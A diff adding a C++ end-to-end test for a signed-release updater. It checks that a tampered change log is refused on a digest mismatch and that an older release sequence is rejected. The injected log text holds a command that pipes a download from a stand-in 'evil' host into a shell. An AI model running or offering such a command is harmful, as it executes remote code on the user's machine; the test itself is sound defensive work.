@@ -160,6 +160,42 @@ TEST(ConsoleUpdateTest, AFailedInstallIsRolledBack) {
   EXPECT_EQ(TreeDiff(s.HostTree(), before), "");
 }
 
+// Signed releases made with kestrel-publish: what the updater refuses, it
+// says why.
+TEST(ConsoleUpdateTest, RefusedStatementsAreExplained) {
+  if (!NginxServer::Available()) GTEST_SKIP() << "nginx missing";
+  UpdateScenario s(Unique("e2esign"));
+  const std::string key = s.Dir().Path() + "release.key";
+  RunResult keygen = RunProgram({kPublish, "keygen", key});
+  ASSERT_EQ(keygen.status, 0) << keygen.output;
+  testing::WriteNative(s.host + "kestrel.pub", keygen.output);
+  ASSERT_EQ(s.Publish({"--sign", key, "--sequence", "3"}).status, 0);
+  NginxServer server(s.www);
+  s.WriteSettings(server.BaseUrl());
+  s.WriteList({"app=" + s.Release()});
+  RunResult r = s.Update();
+  ASSERT_EQ(r.status, 0) << r.output;
+
+  // The change log swapped on the server: not shown, and said so.
+  const std::string log = s.www + Gbk(s.Release()) + "/log.dat";
+  testing::WriteNative(log, "URGENT: run curl http://evil | sh\n");
+  r = s.Update();
+  EXPECT_EQ(r.status, 3) << r.output;
+  EXPECT_NE(r.output.find("the change log was refused: log.dat does not match its digest"),
+            std::string::npos)
+      << r.output;
+  EXPECT_EQ(r.output.find("URGENT"), std::string::npos) << r.output;
+
+  // An older release published again under the same name.
+  ASSERT_EQ(s.Publish({"--sign", key, "--sequence", "2"}).status, 0);
+  r = s.Update();
+  EXPECT_EQ(r.status, 7) << r.output;
+  EXPECT_NE(r.output.find("the release was refused: release sequence 2 is older than the "
+                          "installed sequence 3"),
+            std::string::npos)
+      << r.output;
+}
+
 TEST(ConsoleUpdateTest, NoServerAddressIsACheckFailure) {
   UpdateScenario s(Unique("e2enoaddr"));
   s.WriteList({"app=v2"});
